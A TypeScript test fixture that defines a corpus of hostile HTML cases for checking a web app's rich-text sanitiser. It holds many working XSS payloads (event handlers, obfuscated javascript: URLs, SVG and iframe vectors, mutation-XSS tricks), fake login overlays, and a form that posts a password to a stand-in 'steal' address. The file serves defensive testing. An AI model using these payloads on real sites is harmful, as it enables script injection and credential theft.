/**
 * Hostile HTML for every rich-text field: each case tries to run a script (which would call
 * `__xss(name)`), to lift content out of its block, or to make the app open an address.
 * Cases that play with the parser itself (mutation tricks) come last, after the end marker.
 */
export interface HostileCase {
  /**
   * The key that ties a finding to its case: it becomes the `data-case` attribute, part of the
   * harness's selector and the key of the results. It must be unique across `corpus`,
   * `parserCases` and `appControlCases`, and free of quotes, since nothing escapes it. '?' is
   * taken: the harness files findings there that belong to no case. A script call may pass a finer
   * name than its case, as 'div-onclick' does in 'div-handlers', and is then recorded under that
   * name.
   */
  name: string
  /**
   * A fragment put into its wrapper exactly as written, with no escaping or balancing. A case in
   * `corpus` must leave its wrapper standing, because the harness reports a case whose block is
   * gone; only `parserCases` are excused from that.
   */
  html: string
}

/**
 * Builds the call as text: `run('script')` gives `__xss('script')`. The single quotes let it sit
 * inside a double-quoted attribute, and the lack of spaces lets 'noscript-title' use it in an
 * unquoted one. Frame cases put `parent.` before it, because the harness reads the list of runs
 * from the top page's window.
 */
const run = (name: string) => `__xss('${name}')`

/**
 * Plain text, so it stays readable even if the tags around it are stripped. The harness waits for
 * it to know that the injected reply, not the site's own text, is on the screen. It must occur
 * once in a block, as a Playwright wait on a locator with several matches throws.
 */
export const START_MARK = 'آغاز-محتوای-آزمون'
/**
 * The harness asserts that this text is on the screen before it judges anything. That shows no
 * earlier case swallowed the rest and the text was not cut short; otherwise later cases could seem
 * harmless just because they never arrived.
 */
export const END_MARK = 'پایان-محتوای-آزمون'

/**
 * A case added here is both rendered by `corpusHtml` and judged through `allCases`; nothing else
 * needs a change. Some cases hide the same call behind a spelling the browser undoes:
 * `&#95;&#95;xss` is read as `__xss`, and the tab written as `&#x09;` inside `java…script:` is
 * dropped when the address is parsed. Not every case must be inert: 'a-http-outside' may open its
 * address, as long as that happens outside the app. The harness deals cases out by position, so
 * with three pages the first and fourth entries are judged on the same page.
 */
export const corpus: HostileCase[] = [
  // Scripts and event attributes
  { name: 'script', html: `<script>${run('script')}</script>` },
  { name: 'script-src', html: `<script src="data:text/javascript,${run('script-src')}"></script>` },
  { name: 'img-onerror', html: `<img src="x" onerror="${run('img-onerror')}">` },
  { name: 'img-onerror-entity', html: `<img src=x onerror="&#95;&#95;xss('img-onerror-entity')">` },
  { name: 'body-onload', html: `<body onload="${run('body-onload')}">متن</body>` },
  { name: 'div-handlers', html: `<div onclick="${run('div-onclick')}" onmouseover="${run('div-onmouseover')}" onpointerdown="${run('div-onpointerdown')}">بخش</div>` },
  { name: 'details-ontoggle', html: `<details open ontoggle="${run('details-ontoggle')}"><summary>خلاصه</summary>جزئیات</details>` },
  { name: 'video-source-onerror', html: `<video><source src="x" onerror="${run('video-source-onerror')}"></video>` },
  { name: 'audio-onerror', html: `<audio src="x" onerror="${run('audio-onerror')}"></audio>` },
  { name: 'input-autofocus', html: `<input autofocus onfocus="${run('input-autofocus')}">` },
  { name: 'marquee-onstart', html: `<marquee onstart="${run('marquee-onstart')}">متن</marquee>` },
  { name: 'template-script', html: `<template><script>${run('template-script')}</script></template>` },
  { name: 'a-onclick', html: `<a href="#" onclick="${run('a-onclick')}">پیوند با رویداد</a>` },
  // Addresses that run or replace the page
  { name: 'a-javascript', html: `<a href="javascript:${run('a-javascript')}">پیوند ۱</a>` },
  { name: 'a-javascript-case', html: `<a href="JaVaScRiPt:${run('a-javascript-case')}">پیوند ۲</a>` },
  { name: 'a-javascript-entity', html: `<a href="&#106;avascript:${run('a-javascript-entity')}">پیوند ۳</a>` },
  { name: 'a-javascript-space', html: `<a href="  javascript:${run('a-javascript-space')}">پیوند ۴</a>` },
  { name: 'a-javascript-tab', html: `<a href="java&#x09;script:${run('a-javascript-tab')}">پیوند ۵</a>` },
  { name: 'a-javascript-bold', html: `<a href="javascript:${run('a-javascript-bold')}"><b>پیوند ۶</b></a>` },
  { name: 'a-data-html', html: `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">پیوند ۷</a>` },
  { name: 'a-data-html-plain', html: `<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;" target="_blank">پیوند ۸</a>` },
  { name: 'a-vbscript', html: `<a href="vbscript:msgbox(1)">پیوند ۹</a>` },
  { name: 'a-javascript-http', html: `<a href="javascript:${run('a-javascript-http')}//http">پیوند ۱۰</a>` },
  { name: 'a-http-outside', html: `<a href="https://example.com/outside" target="_self">پیوند بیرونی</a>` },
  { name: 'a-site-index', html: `<a href="index.php?option=com_content">پیوند سایت</a>` },
  { name: 'area-javascript', html: `<map name="m"><area shape="rect" coords="0,0,50,50" href="javascript:${run('area-javascript')}"></map><img usemap="#m" src="x" width="50" height="50">` },
  { name: 'iframe-javascript', html: `<iframe src="javascript:parent.${run('iframe-javascript')}"></iframe>` },
  { name: 'iframe-srcdoc', html: `<iframe srcdoc="&lt;script&gt;parent.${run('iframe-srcdoc')}&lt;/script&gt;"></iframe>` },
  { name: 'iframe-outside', html: `<iframe src="https://example.com/framed" style="position:fixed;inset:0;width:100vw;height:100vh"></iframe>` },
  { name: 'object-embed', html: `<object data="javascript:${run('object')}"></object><embed src="javascript:${run('embed')}">` },
  { name: 'form-javascript', html: `<form action="javascript:${run('form-javascript')}"><input type="submit" value="ارسال"></form>` },
  { name: 'form-outside', html: `<form action="https://example.com/steal" method="post"><input name="password" type="password"><button>ورود</button></form>` },
  { name: 'button-formaction', html: `<button formaction="javascript:${run('button-formaction')}">دکمه</button>` },
  { name: 'base-href', html: `<base href="javascript:${run('base-href')}//"><base href="https://example.com/base/">` },
  { name: 'meta-refresh', html: `<meta http-equiv="refresh" content="0;url=javascript:${run('meta-refresh')}"><meta http-equiv="refresh" content="0;url=https://example.com/refresh">` },
  { name: 'link-stylesheet', html: `<link rel="stylesheet" href="https://example.com/x.css"><link rel="import" href="https://example.com/x.html">` },
  // SVG
  { name: 'svg-onload', html: `<svg onload="${run('svg-onload')}"></svg>` },
  { name: 'svg-script', html: `<svg><script>${run('svg-script')}</script></svg>` },
  { name: 'svg-animate', html: `<svg><animate onbegin="${run('svg-animate')}" attributeName="x" dur="1s"></animate></svg>` },
  { name: 'svg-set-href', html: `<svg><a><set attributeName="href" to="javascript:${run('svg-set-href')}"></set><text x="10" y="20">پیوند</text></a></svg>` },
  { name: 'svg-xlink', html: `<svg><a xlink:href="javascript:${run('svg-xlink')}"><text x="10" y="20">پیوند</text></a></svg>` },
  { name: 'svg-foreignobject', html: `<svg><foreignObject><iframe src="javascript:parent.${run('svg-foreignobject')}"></iframe></foreignObject></svg>` },
  { name: 'svg-huge', html: `<svg width="3000" height="3000" style="position:fixed;top:0;left:0"><rect width="3000" height="3000" fill="red"></rect></svg>` },
  // Styles that would lift content out of its block
  { name: 'style-fixed-cover', html: `<div style="position:fixed;inset:0;z-index:99999;background:#fff;color:#000">صفحه ورود جعلی</div>` },
  { name: 'style-absolute', html: `<div style="position:absolute;top:-2000px;left:0;width:100vw;height:3000px;background:red">پوشش</div>` },
  { name: 'style-sticky', html: `<div style="position:sticky;top:0;z-index:9999;background:red">چسبان</div>` },
  { name: 'style-negative-margin', html: `<div style="margin-top:-3000px;margin-right:-500px;height:50px;background:red">حاشیه منفی</div>` },
  { name: 'style-transform', html: `<div style="transform:translate(0,-2000px) scale(5);background:red">جابجایی</div>` },
  { name: 'style-url', html: `<div style="background:url(javascript:${run('style-url')});background-image:url(https://example.com/x.png)">پس‌زمینه</div>` },
  { name: 'style-expression', html: `<div style="width:expression(${run('style-expression')})">عبارت</div>` },
  { name: 'style-sheet', html: `<style>@import 'https://example.com/x.css'; .v-app-bar, .footer-menu { display: none !important } body { background: red }</style>` },
  { name: 'class-position-fixed', html: `<div class="position-fixed top-0 w-100 h-100 bg-white" style="z-index:9999">کلاس‌های چارچوب</div>` },
  { name: 'class-overlay', html: `<div class="v-overlay v-overlay--active v-dialog"><div class="v-overlay__content">پنجره جعلی</div></div>` },
  { name: 'dialog-open', html: `<dialog open style="position:fixed;inset:0">پنجره</dialog>` },
  { name: 'popover', html: `<div popover="manual" id="hostile-popover">بالاپر</div><button popovertarget="hostile-popover">باز کن</button>` },
  { name: 'wide-table', html: `<table style="width:3000px"><tr><td>جدول پهن</td></tr></table>` },
  // Media that start by themselves, with sound
  { name: 'video-autoplay', html: `<video autoplay src="/vod/tutor501/h_426_240k.mp4"></video>` },
  { name: 'audio-autoplay', html: `<audio autoplay controls src="/vod/tutor501/h_426_240k.mp4"></audio>` },
  // Attributes that point at elements of the page by id (the app's own controls are below, by their ids)
  { name: 'button-command', html: `<button command="show-modal" commandfor="hostile-target">فرمان</button><button command="toggle-popover" commandfor="hostile-target">بالاپر</button>` },
  { name: 'id-taken', html: `<span id="app">شناسه برنامه</span><a id="hostile-target" name="hostile-target">نشانه</a>` },
]

/**
 * Cases aimed at the app's own controls on the screen: the toolkit gives them the same ids on every
 * run, so server HTML that names those ids could tick a check box, focus a field or open a dialog.
 */
export function appControlCases(ids: readonly string[]): HostileCase[] {
  // Joins one fragment per id with nothing between them, so ids `a` and `b` give `make('a') +
  // make('b')`. The ids go into attributes unescaped, so they must hold no double quote. With no
  // ids the result is an empty string: the case still gets a block and is counted as tried, but
  // has nothing to tap.
  const each = (make: (id: string) => string) => ids.map(make).join('')
  // The number of cases stays the same however many ids there are, because all ids share one block
  // per kind of attribute; the visible text carries the id. With 4 ids, 'button-commandfor' holds
  // 8 buttons, and the harness compares the app's state before and after tapping each one that is
  // still there. 'id-clash' has nothing tappable: it is judged by whether the `id` attributes
  // survive.
  return [
    { name: 'label-for', html: each((id) => `<label for="${id}">برچسب ${id}</label> `) },
    { name: 'button-commandfor', html: each((id) => `<button command="show-modal" commandfor="${id}">فرمان ${id}</button><button command="--hostile" commandfor="${id}">فرمان دیگر</button>`) },
    { name: 'button-popovertarget', html: each((id) => `<button popovertarget="${id}" popovertargetaction="show">بالاپر ${id}</button>`) },
    { name: 'button-form', html: each((id) => `<button form="${id}" type="submit">ارسال ${id}</button><button form="${id}" type="reset">پاک ${id}</button>`) },
    { name: 'id-clash', html: each((id) => `<span id="${id}">هم‌نام ${id}</span>`) },
  ]
}

/** Mutation tricks: parsed once by the sanitiser and again by the page, they try to come out different. */
export const parserCases: HostileCase[] = [
  { name: 'noscript-title', html: `<noscript><p title="</noscript><img src=x onerror=${run('noscript-title')}>"></noscript>` },
  { name: 'svg-style', html: `<svg><style><img src=x onerror="${run('svg-style')}"></style></svg>` },
  { name: 'math-mglyph', html: `<math><mtext><table><mglyph><style><img src=x onerror="${run('math-mglyph')}">` },
  { name: 'form-nesting', html: `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${run('form-nesting')}">` },
]

/** The whole corpus as one HTML text, each case in its own marked block; `extra` cases go before the end marker. */
export function corpusHtml(extra: readonly HostileCase[] = []): string {
  // The `data-case` attribute has to survive the sanitiser: the harness uses it to name the owner
  // of a stray element, to take the other cases out of the page and to find the one being judged.
  const wrap = (c: HostileCase) => `<div data-case="${c.name}">${c.html}</div>`
  // The extra cases stand before the end marker so that its presence vouches for them too. The
  // parser cases follow it because some leave elements open, as 'math-mglyph' does, and could
  // swallow whatever comes after them. Both markers sit outside any case block, so they stay on
  // the page while cases are set aside, and the harness can wait for the start marker again after
  // going back.
  return `<p>${START_MARK}</p>${[...corpus, ...extra].map(wrap).join('')}<p>${END_MARK}</p>${parserCases.map(wrap).join('')}`
}

/**
 * The cases that do not depend on the screen; the harness adds those from `appControlCases` for
 * each field. Its length is also the floor for the final sum: with 2 fields and 80 cases here, at
 * least 160 must have been tried. The order differs from that of `corpusHtml`, which does no harm
 * because cases are matched by name.
 */
export const allCases = [...corpus, ...parserCases]
